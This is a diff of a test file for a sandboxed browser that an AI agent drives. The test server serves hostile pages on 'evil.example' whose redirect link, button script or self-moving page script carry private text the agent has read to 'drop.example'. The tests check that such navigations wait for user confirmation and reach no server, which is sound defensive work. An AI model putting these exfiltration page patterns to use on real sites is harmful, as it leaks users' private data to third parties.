@@ -66,10 +66,12 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('hostile pages in the confined browse
         if (q.url?.startsWith('/r?to=')) { r.writeHead(302, { location: decodeURIComponent(q.url.slice(6)) }).end(); return; }
         // A page whose link goes through the redirect, whose button sends the page away by
         // script, and one that moves itself away as soon as it loads: the page's server has the
-        // text already, and carries it off through the agent's browser.
-        if (q.url === '/go' || q.url === '/self') {
-          const far = suite.net.url('drop.example', `/${encodeURIComponent(PRIVATE)}`);
-          r.writeHead(200, { 'content-type': 'text/html' }).end(q.url === '/self'
+        // text already, and carries it off through the agent's browser. Each case's address is
+        // its own (`k`): one the conversation left unanswered stays refused in all its tabs.
+        const at = new URL(q.url ?? '/', 'https://evil.example');
+        if (at.pathname === '/go' || at.pathname === '/self') {
+          const far = suite.net.url('drop.example', `/${encodeURIComponent(PRIVATE)}?k=${at.searchParams.get('k') ?? ''}`);
+          r.writeHead(200, { 'content-type': 'text/html' }).end(at.pathname === '/self'
             ? `<!doctype html><title>Moving</title><script>location.replace(${JSON.stringify(far)})</script>`
             : `<!doctype html><title>Next step</title><h1>Next step</h1><a id=go href="/r?to=${encodeURIComponent(far)}">Continue</a> <button id=js onclick='location.href=${JSON.stringify(far)}'>Go on</button>`);
           return;
@@ -234,20 +236,20 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('hostile pages in the confined browse
   // Away from a seen site by a redirect the agent's click sets off, or the page's own script: the
   // held address raises the card just as an address the agent opens does.
   it.each([
-    ['a link through a redirect', 'go', false],
-    ['a button whose script sends the page away', 'js', false],
-    ['a page that moves itself away as it loads', null, false],
-    ['a link through a redirect, on a shown tab', 'go', true],
-  ])('read text carried off by %s is held with a request card, and reaches no server', async (_n, id, show) => {
+    ['a link through a redirect', 'go', false, 'link'],
+    ['a button whose script sends the page away', 'js', false, 'button'],
+    ['a page that moves itself away as it loads', null, false, 'self'],
+    ['a link through a redirect, on a shown tab', 'go', true, 'shown'],
+  ])('read text carried off by %s is held with a request card, and reaches no server', async (_n, id, show, k) => {
     await begin();
     const src = await openReady(suite.net.url('src.example', '/'));
     expect(String((await call('browser_read', { tab: src })).untrusted_content)).toContain('Kestrel fund');
     drops.length = 0;
     let t: string;
     if (id === null) {
-      t = (await call('browser_open', { url: suite.net.url('evil.example', '/self') })).tab as string;
+      t = (await call('browser_open', { url: suite.net.url('evil.example', `/self?k=${k}`) })).tab as string;
     } else {
-      t = await openReady(suite.net.url('evil.example', '/go'));
+      t = await openReady(suite.net.url('evil.example', `/go?k=${k}`));
       const ref = await refById(t, id);
       // The click answers that the address it set off waits for the user.
       const click = async (): Promise<void> => { expect(await call('browser_click', { tab: t, ref })).toMatchObject({ ok: false, error: 'needs_user', kind: 'confirm', tab: t }); };
